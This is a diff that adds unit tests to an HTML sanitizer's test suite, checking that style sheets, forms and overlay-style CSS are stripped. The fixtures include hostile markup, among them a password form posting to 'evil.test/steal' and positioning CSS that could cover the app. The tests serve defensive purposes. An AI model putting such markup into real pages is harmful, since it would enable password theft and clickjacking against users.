@@ -35,6 +35,40 @@ describe('sanitizeHtml', () => {
     expect(host.querySelector('td')).not.toBeNull();
   });
 
+  it('drops style sheets and forms, so content can neither restyle the app nor post what is typed', () => {
+    const host = clean(
+      '<style>ion-app{filter:invert(1)}</style><link rel="stylesheet" href="https://evil.test/a.css">' +
+        '<form action="https://evil.test/steal"><input type="password" name="p"><select><option>a</option></select>' +
+        '<textarea></textarea><button formaction="https://evil.test">Go</button></form><p>kept</p>',
+    );
+    for (const tag of ['style', 'link', 'form', 'input', 'select', 'textarea', 'button']) {
+      expect(host.querySelector(tag)).toBeNull();
+    }
+    expect(host.innerHTML).not.toContain('evil.test');
+    expect(host.querySelector('p')?.textContent).toBe('kept');
+  });
+
+  it.each([
+    [
+      'position:fixed;top:0;left:0;width:390px;height:844px;z-index:99999',
+      ['width', 'height'],
+      ['position', 'z-index', 'top'],
+    ],
+    ['position: absolute; inset: 0', [], ['position', 'inset']],
+    ['position:sticky;color:red', ['color'], ['position']],
+    [
+      'transform: translateY(-500px); font-weight: bold; text-align: center',
+      ['font-weight', 'text-align'],
+      ['transform'],
+    ],
+    ['color: red; background-color: #eee; margin: 4px', ['color', 'background-color', 'margin'], []],
+  ])('style "%s" keeps only what changes the look of the content', (style, kept, dropped) => {
+    const div = clean(`<div style="${style}">x</div>`).querySelector('div') as HTMLElement;
+    for (const name of kept) expect(div.style.getPropertyValue(name)).not.toBe('');
+    for (const name of dropped) expect(div.style.getPropertyValue(name)).toBe('');
+    expect(div.hasAttribute('style')).toBe(kept.length > 0);
+  });
+
   it.each([
     { src: 'https://www.youtube.com/embed/abc', kept: true },
     { src: 'https://evil.test/embed/abc', kept: false },
